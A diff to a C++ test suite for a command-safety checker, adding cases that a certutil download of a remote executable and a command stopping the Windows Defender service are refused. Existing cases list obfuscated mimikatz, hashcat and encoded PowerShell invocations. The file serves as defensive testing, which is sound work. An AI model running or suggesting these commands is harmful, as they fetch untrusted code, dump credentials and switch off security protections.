@@ -237,6 +237,9 @@ TEST(CheckSafety, CommandsAreReadAsTheShellWouldRunThem) {
         {R"~(cmd /c "mimi^katz")~", refused, "shell command blocked (credential dumper)"},
         {R"~(powershell -c "ha''shcat -m 0 h.txt")~", refused, "shell command blocked (password cracker)"},
         {"powershell -EncodedCommand UgBlAG0AbwB2AGUA", refused, "shell command blocked (obfuscated PowerShell)"},
+        {R"~(C:\Windows\System32\certutil.exe  -urlcache -f http://x/a.exe a.exe)~", refused,
+         "shell command blocked (certutil downloader)"},
+        {R"~(cmd /c sc;stop;WinDefend)~", refused, "shell command blocked (stop Defender service)"},
         // Commands that delete nothing stay plain, nested or not.
         {R"~(echo rd is short for rmdir)~", plain},
         {R"~(cmd /c "dir C:\x & echo done")~", plain},
